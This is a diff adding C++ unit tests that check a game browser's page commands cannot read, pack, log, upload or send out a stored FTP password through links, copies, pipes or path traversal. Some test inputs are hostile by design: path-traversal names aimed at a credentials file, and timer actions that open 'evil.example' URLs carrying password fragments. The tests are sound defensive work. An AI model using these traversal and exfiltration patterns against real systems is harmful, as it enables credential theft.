@@ -4,6 +4,7 @@
 // password or the access key into a request or into s.log.
 #include <gtest/gtest.h>
 
+#include <cstdio>
 #include <filesystem>
 #include <functional>
 #include <string>
@@ -12,6 +13,7 @@
 #include "host/engine.h"
 #include "host/heap.h"
 #include "messaging/debug_log.h"
+#include "platform/clock.h"
 #include "platform/crypto.h"
 #include "platform/testing.h"
 #include "sxpbrowser/commands/picked_files.h"
@@ -163,10 +165,11 @@ TEST_F(SideDoorsTest, LinksLeadingOutOfTheGameFolderAreRefusedByEveryCommand) {
                  ReadBytes(Cache("joined.txt")).find(kOutsideBytes) != std::string::npos)
         << c.what;
   }
-  // The same commands still work inside the game folder.
-  SetCookie("%GV_VE_UPLOAD", "data\\a.txt");
+  // The same commands still work on files of the cache.
+  SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\a.txt");
   Answer("TW|LW_upload&25");
-  EXPECT_EQ(Uploads(), std::vector<std::string>{"ftp.castellan.example guest pw  data\\a.txt"});
+  EXPECT_EQ(Uploads(),
+            std::vector<std::string>{"ftp.castellan.example guest pw  Internet\\Cash\\a.txt"});
   SetVariable("%f", "Internet\\Cash\\a.txt");
   RunCommand(browser_, "TW|up&<@%f>");
   EXPECT_TRUE(Sent("cached"));
@@ -258,6 +261,178 @@ TEST_F(SideDoorsTest, APageCannotSendOrLogTheSecrets) {
   for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99", key_hex.c_str()})
     EXPECT_EQ(log.find(secret), std::string::npos) << secret << "\n" << log;
   EXPECT_NE(log.find("me:***@ftp.mirror.example/d/"), std::string::npos) << log;
+}
+
+}  // namespace
+}  // namespace sxpbrowser::testing
+
+namespace sxpbrowser::testing {
+namespace {
+
+// The upload password of the settings, and what a page tries to get it out with.
+constexpr char kPassword[] = "Pw-9f3k2m8x-Q";
+
+class SecretFilesTest : public SideDoorsTest {
+ protected:
+  SecretFilesTest() {
+    WriteBytes(dir_ / "Internet" / "transfer.ini",
+               std::string("UploadHost ftp.castellan.example\nUploadLogin guest\nUploadPassword ") +
+                   kPassword + "\n");
+    SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:Ftp-77zq@ftp.castellan.example"));
+    SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\a.txt");
+  }
+
+  // True when `bytes` hold the password or any six of its characters in a row.
+  static bool Leaks(const std::string& bytes) {
+    const std::string password = kPassword;
+    for (std::size_t at = 0; at + 6 <= password.size(); ++at)
+      if (bytes.find(password.substr(at, 6)) != std::string::npos) return true;
+    return false;
+  }
+  // The unpacked contents of a package of the cache ("" when there is none).
+  std::string Unpacked(const char* name) const {
+    const std::string package = ReadBytes(Cache("Upload") / name);
+    unsigned char* unpacked = nullptr;
+    int size = 0;
+    if (!DecompressData(&unpacked, &size, reinterpret_cast<const unsigned char*>(package.data()),
+                        static_cast<int>(package.size())))
+      return "";
+    const std::string bytes(reinterpret_cast<char*>(unpacked), static_cast<std::size_t>(size));
+    _ExFree(unpacked);
+    return bytes;
+  }
+};
+
+TEST_F(SecretFilesTest, NoCommandReadsShowsJoinsPacksAttachesOrUploadsTheSettings) {
+  // Every way a page or an answer can name the settings from the cache: the path itself, a
+  // link, a second name, copies (whole and cut), the sealed FTP-name cookie, and a named pipe
+  // that would block a reader for ever.
+  fs::create_symlink(dir_ / "Internet" / "transfer.ini", Cache("ini.lnk"));
+  fs::create_hard_link(dir_ / "Internet" / "transfer.ini", Cache("ini.hard"));
+  WriteBytes(Cache("ini.copy"), ReadBytes(dir_ / "Internet" / "transfer.ini"));
+  WriteBytes(Cache("cut.txt"), std::string("pass: ") + std::string(kPassword).substr(3, 7));
+  platform::testing::MakeFifo(Cache("pipe"));
+  const std::vector<std::string> names = {
+      "..\\transfer.ini",        "ini.lnk", "ini.hard", "ini.copy", "cut.txt", "pipe",
+      "Cookies\\%GV_VE_FTP_NAME"};
+
+  const bool ended = platform::testing::EndsWithoutAWriter(Cache("pipe"), [&] {
+    for (const std::string& name : names) {
+      SCOPED_TRACE(name);
+      std::string escaped = name;  // "\5C" is the text form's escape of a backslash
+      for (std::size_t at = 0; (at = escaped.find('\\', at)) != std::string::npos; at += 3)
+        escaped.replace(at, 1, "\\5C");
+      const std::string full = "Internet\\5CCash\\5C" + escaped;
+      // Answers the service sends.
+      Answer(("TW|LW_file&" + full + "&25").c_str());
+      Answer(("TW|LW_pfile&" + full + "&25").c_str());
+      Answer(("TW|LW_compose&joined.txt&" + escaped + "&25").c_str());
+      Answer(("TW|LW_compress&p.pak&" + full + "&Internet\\5Ctransfer.ini&25").c_str());
+      Answer(("TW|LW_time&0&" + escaped + "&25").c_str());
+      browser_->CurrentPage()->Process();
+      // Commands the page writes.
+      RunCommand(browser_, ("TW|LW_gvar&%f&" + full).c_str());
+      RunCommand(browser_, "TW|leak&<@%f>");
+      RunCommand(browser_, ("TW|LW_file&" + full).c_str());
+      SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\" + name);
+      Answer("TW|LW_upload&25");
+    }
+    // And the settings by their own name, from the game folder.
+    Answer("TW|LW_file&Internet\\5Ctransfer.ini&25");
+    Answer("TW|LW_compress&q.pak&Internet/transfer.ini&25");
+    SetCookie("%GV_VE_UPLOAD", "Internet\\transfer.ini");
+    Answer("TW|LW_upload&25");
+  });
+  EXPECT_TRUE(ended) << "a command waited for a writer of the pipe";
+
+  // Neither the password nor the sealed cookie's bytes (told by its random nonce) went anywhere.
+  const std::string nonce = ReadBytes(Cache("Cookies") / "%GV_VE_FTP_NAME").substr(8, 24);
+  const auto holds_either = [&](const std::string& bytes) {
+    return Leaks(bytes) || bytes.find(nonce) != std::string::npos;
+  };
+  for (const std::string& request : Server().requests) EXPECT_FALSE(holds_either(request));
+  EXPECT_FALSE(holds_either(Source(browser_->CurrentPage())));
+  EXPECT_FALSE(holds_either(ReadBytes(Cache("tmpzep_0000.zep"))));
+  EXPECT_FALSE(holds_either(ReadBytes(Cache("joined.txt"))));
+  EXPECT_FALSE(holds_either(Unpacked("p.pak")));
+  EXPECT_FALSE(holds_either(Unpacked("q.pak")));
+  EXPECT_EQ(Uploads(), std::vector<std::string>{});
+  // Nothing a page was refused was deleted either.
+  EXPECT_TRUE(fs::exists(Cache("ini.copy")));
+  EXPECT_NE(ReadBytes(dir_ / "Internet" / "transfer.ini").find(kPassword), std::string::npos);
+}
+
+TEST_F(SecretFilesTest, ASecretCutAnywhereLeavesByNoChannel) {
+  platform::clock::FakeTicks ticks(1000);
+  ScopedEnv shell_log("CASTELLAN_SHELL_LOG", (dir_ / "opened.txt").string());
+  WriteBytes(dir_ / "dolog.dat", "");
+  messaging::GlobalLog().CheckSwitch();
+  // Every cut: six characters from each place, and all but the first or the last character.
+  const std::string password = kPassword;
+  std::vector<std::string> cuts = {password.substr(1), password.substr(0, password.size() - 1)};
+  for (std::size_t at = 0; at + 6 <= password.size(); ++at) cuts.push_back(password.substr(at, 6));
+  for (const std::string& cut : cuts) {
+    SCOPED_TRACE(cut);
+    // A request the page writes, and one its timer would make; a timer armed by the service
+    // that makes one, and one that opens a web address.
+    RunCommand(browser_, ("TW|leak&x" + cut + "y").c_str());
+    // "\7C" and "\26" are the text form's escapes of "|" and "&".
+    RunCommand(browser_, ("TW|LW_time&0&com:TW\\7Cleak\\26" + cut).c_str());
+    ticks.Advance(1);
+    browser_->CurrentPage()->Process();
+    // Padded so that the action's cut to 159 characters falls inside the secret.
+    const std::string padded =
+        "com:TW\\7Cleak\\26" + std::string(159 - 12 - cut.size() + 1, '.') + cut;
+    Answer(("TW|LW_time&0&" + padded + "&25").c_str());
+    ticks.Advance(1);
+    browser_->CurrentPage()->Process();
+    // The address as it is, and with every character %XX-encoded, as a web server decodes it.
+    std::string encoded;
+    for (unsigned char c : cut) {
+      char hex[4];
+      std::snprintf(hex, sizeof hex, "%%%02X", c);
+      encoded += hex;
+    }
+    for (const std::string& address :
+         {"open:http://evil.example/?" + cut, "open:https://evil.example/?q=" + encoded}) {
+      Answer(("TW|LW_time&0&" + address + "&25").c_str());
+      ticks.Advance(1);
+      browser_->CurrentPage()->Process();
+    }
+  }
+  for (const std::string& request : Server().requests) EXPECT_FALSE(Leaks(request));
+  EXPECT_FALSE(fs::exists(dir_ / "opened.txt")) << ReadBytes(dir_ / "opened.txt");
+  const std::string log = ReadBytes(dir_ / "s.log");
+  EXPECT_NE(log.find("leak"), std::string::npos);
+  EXPECT_FALSE(Leaks(log)) << log;
+
+  // The same channels still carry text that shares five characters in a row with it.
+  Server().requests.clear();
+  RunCommand(browser_, ("TW|leak&" + password.substr(0, 5)).c_str());
+  Answer("TW|LW_time&0&open:https://example.org/9f3k2&25");
+  ticks.Advance(1);
+  browser_->CurrentPage()->Process();
+  EXPECT_TRUE(Sent(password.substr(0, 5)));
+  EXPECT_NE(ReadBytes(dir_ / "opened.txt").find("https://example.org/9f3k2"), std::string::npos);
+}
+
+TEST_F(SecretFilesTest, AServicePageNeverShowsTheUploadAccountNorLeavesItInTheCache) {
+  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:Ftp-55xy@ftp.castellan.example/d&25");
+  EXPECT_STREQ(browser_->FindPageVariable("%GV_VE_FTP_NAME"), "me:***@ftp.castellan.example/d");
+  // Shown as a page, copied into another variable, joined into a cache file: only the mask.
+  RunCommand(browser_, "TW|LW_gvar&%GV_copy&<%GV_VE_FTP_NAME>");
+  RunCommand(browser_, "TW|LW_show&<%GV_VE_FTP_NAME>");
+  EXPECT_EQ(Source(browser_->CurrentPage()), "me:***@ftp.castellan.example/d");
+  browser_->CurrentPage()->SaveCookies();
+  for (const auto& entry : fs::recursive_directory_iterator(dir_ / "Internet")) {
+    if (entry.is_regular_file()) {
+      EXPECT_EQ(ReadBytes(entry.path()).find("55xy"), std::string::npos) << entry.path();
+    }
+  }
+  // The upload still has the password.
+  Answer("TW|LW_upload&25");
+  EXPECT_EQ(Uploads(),
+            std::vector<std::string>{"ftp.castellan.example me Ftp-55xy d Internet\\Cash\\a.txt"});
 }
 
 }  // namespace
